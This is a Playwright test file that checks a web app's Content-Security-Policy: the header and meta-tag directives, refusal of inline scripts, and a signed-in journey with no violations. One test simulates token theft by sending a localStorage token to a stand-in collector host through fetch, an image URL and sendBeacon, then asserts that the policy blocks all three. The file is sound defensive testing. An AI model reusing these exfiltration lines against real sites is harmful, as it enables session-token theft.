/*
 * Checks the page's Content-Security-Policy from three sides: its text in the meta tag and the
 * response headers, a blank page under the generated production policy, and a signed-in run
 * through the app. The last two share a recorder that keeps a list of violations on `window`,
 * which the test reads back once the page has done its work. The recorder must be installed before
 * the first navigation, or the loaded document has no list. Each new document starts with an empty
 * one, so a reading covers only the current document.
 */
import { expect, type Page } from '@playwright/test';

import { test } from '../clock';
import { contentSecurityPolicy } from '../../scripts/web-csp';
import { SCREENSHOT, fileTopUp, idle, registerPlayer, signIn, useEnglish } from '../helpers';

// The exported page carries a Content-Security-Policy (scripts/web-csp.ts); the app must work
// under it: every violation the page reports fails the journey.
async function recordViolations(page: Page): Promise<void> {
  // An init script runs before the document's own scripts, so violations raised while the page is
  // still loading are caught as well.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __cspViolations: string[] }).__cspViolations = seen;
    document.addEventListener('securitypolicyviolation', (event) => {
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`);
    });
  });
}

/**
 * Hands back a copy of the list as it stands at the call; later violations need another call.
 */
const violations = (page: Page) =>
  page.evaluate(() => (window as unknown as { __cspViolations: string[] }).__cspViolations);

test.describe('content security policy', () => {
  test('the page carries a policy that allows only its own scripts', async ({ page }) => {
    await page.goto('/');
    const policy = await page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute('content');
    // The semicolon right after 'self' makes this strict: a further source in the directive, such
    // as 'unsafe-inline', would break the match.
    expect(policy).toContain("script-src 'self';");
    expect(policy).toContain("object-src 'none'");
    // An inline script is refused.
    const ran = await page.evaluate(() => {
      // An inline script added through the DOM runs during `appendChild` if it is allowed, so the
      // flag can be read straight afterwards.
      const script = document.createElement('script');
      script.textContent = 'window.__inlineRan = true';
      document.head.appendChild(script);
      return (window as unknown as { __inlineRan?: boolean }).__inlineRan === true;
    });
    expect(ran).toBe(false);
  });

  test('the hosting sends the policy with what only a header carries', async ({ page }) => {
    const response = await page.goto('/');
    const headers = response!.headers();
    // Browsers ignore `frame-ancestors` in a meta tag, so it has to be found in the response
    // headers.
    expect(headers['content-security-policy']).toContain("frame-ancestors 'none'");
    expect(headers['content-security-policy']).toContain("script-src 'self';");
    expect(headers['x-content-type-options']).toBe('nosniff');
    expect(headers['referrer-policy']).toBe('no-referrer');
  });

  test("a production page's script can reach the backend and the media hosts, and nowhere else", async ({
    page,
  }) => {
    // A production page on its own origin, with the policy a release build gets; nothing here
    // goes to the network: every request is answered in the browser.
    const policy = contentSecurityPolicy({
      appEnv: 'production',
      apiUrl: 'https://api.example.com/api/v1/',
      mediaOrigins: 'https://media.example.com',
    });
    // Addresses that got past the policy to the route handler. The page itself is answered earlier
    // and is not listed.
    const reached: string[] = [];
    await page.route('**/*', (route) => {
      const url = route.request().url();
      if (url === 'https://app.example.com/') {
        return route.fulfill({
          contentType: 'text/html',
          body: `<!doctype html><html><head><meta http-equiv="Content-Security-Policy" content="${policy}"></head><body></body></html>`,
        });
      }
      reached.push(url);
      return route.fulfill({
        status: 200,
        contentType: 'image/png',
        body: SCREENSHOT,
        headers: { 'Access-Control-Allow-Origin': '*' },
      });
    });
    await recordViolations(page);
    await page.goto('https://app.example.com/');
    await page.evaluate(async () => {
      const token = localStorage.getItem('token') ?? 'the-token';
      const picture = (src: string) =>
        new Promise<void>((resolve) => {
          // Load and error both resolve, so a refused picture does not leave the evaluation
          // hanging.
          const image = new Image();
          image.onload = image.onerror = () => resolve();
          image.src = src;
        });
      const tryFetch = (url: string) =>
        fetch(url).then(
          () => undefined,
          () => undefined,
        );
      // Out: the three ways a script sends a token away.
      await tryFetch(`https://collector.example.net/f?t=${token}`);
      await picture(`https://collector.example.net/i?t=${token}`);
      navigator.sendBeacon(`https://collector.example.net/b?t=${token}`, token);
      // In: what the app itself needs.
      await tryFetch('https://api.example.com/api/v1/me');
      await picture('https://media.example.com/banner.png');
      await tryFetch('https://media.example.com/uploads/a.png');
    });
    // Violation events can arrive after the evaluation has returned, and the beacon is not
    // awaited, so wait for three before comparing the exact list.
    await expect.poll(async () => (await violations(page)).length).toBeGreaterThanOrEqual(3);
    const seen = (await violations(page)).map((seen) => seen.replace(/\?.*$/, ''));
    expect(seen.sort()).toEqual([
      'connect-src https://collector.example.net/b',
      'connect-src https://collector.example.net/f',
      'img-src https://collector.example.net/i',
    ]);
    expect(reached.filter((url) => url.includes('collector'))).toEqual([]);
    // Order and additional requests do not matter here; these three must be among them.
    expect(reached).toEqual(
      expect.arrayContaining([
        'https://api.example.com/api/v1/me',
        'https://media.example.com/banner.png',
        'https://media.example.com/uploads/a.png',
      ]),
    );
  });

  test('sign-in, the tabs with their pictures and a top-up with a screenshot run under it', async ({
    page,
  }) => {
    await recordViolations(page);
    await useEnglish(page);
    // A player of its own, so that the top-up changes nothing other journeys read.
    const player = await registerPlayer(page.request, 'Policy Tester', 'policy123');
    await signIn(page, player.phone, player.password);
    await expect(page.getByTestId('app-tab-bar')).toBeVisible();
    await expect(page.getByTestId('carousel-slide-0')).toBeVisible();
    // The banner pictures come from the backend's origin and do load.
    await expect
      .poll(() =>
        page.evaluate(() =>
          Array.from(document.images).some((image) => image.complete && image.naturalWidth > 0),
        ),
      )
      .toBe(true);
    await page.getByTestId('tab-results').click();
    await page.getByTestId('tab-NOTIFICATION').click();
    await page.getByTestId('tab-cash').click();
    await fileTopUp(page, { amount: '5000', phone: '09790000001' });
    await idle(page);
    // A missing list would fail here too, so a recorder that never ran cannot pass for a run
    // without violations.
    expect(await violations(page)).toEqual([]);
  });
});
